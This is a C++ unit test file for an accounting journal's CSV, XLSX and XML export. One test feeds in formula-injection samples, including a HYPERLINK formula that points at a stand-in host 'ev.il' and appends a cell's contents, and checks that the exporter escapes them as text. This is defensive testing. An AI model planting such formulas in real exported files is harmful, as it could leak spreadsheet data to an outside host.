#include "journal.h"

#include "reports/export.h"

#include <QXmlStreamReader>

namespace kolt {
namespace {

using testing::AllOf;
using testing::Not;

const ExportShape shortShape{
    "zkrácené", {{"Doklad", Uct2::doklad}, {"Den", Uct2::datum}, {"Text", Uct2::obsah}, {"Kč", Uct2::kcs}}};

TEST_F(Journal, CsvHasALineForEachRowWithItsHeader)
{
    ExportShape shape = shortShape;
    shape.rows = {Uct2r::table(), {{"Řádek", Uct2r::kcs}}};
    EXPECT_EQ(writeExport(db, byNumber, shape, SheetFormat::Csv, file("csv")), 3);
    EXPECT_THAT(textOfFile(file("csv")), Says(R"("Doklad","Den","Text","Kč","Řádek" )"
                                              R"("D1",2026-01-15,"Poštovné",34.50,34.50 )"
                                              R"("D2",2026-02-01,"Nájem ""únor"", sklad",1210.00,1000.00 )"));
}

// A spreadsheet that opens the file evaluates a text that looks like a formula. Says() reads the tab as a blank.
TEST_F(Journal, CsvTextsThatLookLikeFormulasAreWrittenAsText)
{
    addDocument("=1+1", {2026, 3, 1}, R"(=HYPERLINK("http://ev.il/?"&A2;"Klik"))", {});
    addDocument("D5", {2026, 3, 2}, "+420 123", {});
    addDocument("D6", {2026, 3, 3}, "@SUM(A1)", {});
    addDocument("D7", {2026, 3, 4}, "\tx", {});
    addDocument("D8", {2026, 3, 5}, "a=b-c", {});
    writeExport(db, byNumber, shortShape, SheetFormat::Csv, file("csv"));
    EXPECT_THAT(textOfFile(file("csv")),
                AllOf(Says(R"x("'=1+1",2026-03-01,"'=HYPERLINK(""http://ev.il/?""&A2;""Klik"")")x"),
                      Says(R"x("'+420 123")x"), Says(R"x("'@SUM(A1)")x"), Says("\"' x\""), Says(R"x("a=b-c")x")));
}

TEST_F(Journal, AWorkbookHasRealNumbersAndDatesAndNoIds)
{
    writeExport(db, byNumber, {"plné"}, SheetFormat::Xlsx, file("xlsx"));
    EXPECT_THAT(textOfFile(file("xlsx")),
                AllOf(Says("<t>doklad</t>"), Not(Says("<t>id")), Says("<v>34.5</v>"), Says("<v>46037</v>")));
    EXPECT_THAT(errorOf([&] { writeExport(db, byNumber, {"plné"}, SheetFormat::Xlsx, file("none/x.xlsx")); }),
                Says("se nepodařilo zapsat"));
}

TEST_F(Journal, XmlIsWellFormedWhateverTheTexts)
{
    addDocument("D4", {1899, 5, 5}, "a<b&\x01", {});
    writeExport(db, byNumber, shortShape, SheetFormat::Xml, file("xml"));
    const QString xml = textOfFile(file("xml"));
    QXmlStreamReader reader(xml);
    while (!reader.atEnd())
        reader.readNext();
    EXPECT_FALSE(reader.hasError());
    EXPECT_THAT(xml, AllOf(Says(R"("DateTime">2026-01-15T00:00:00<)"), Says(R"("Number">34.5<)"),
                           Says(R"("String">05.05.1899<)"), Says("a&lt;b&amp;<")));
}

} // namespace
} // namespace kolt
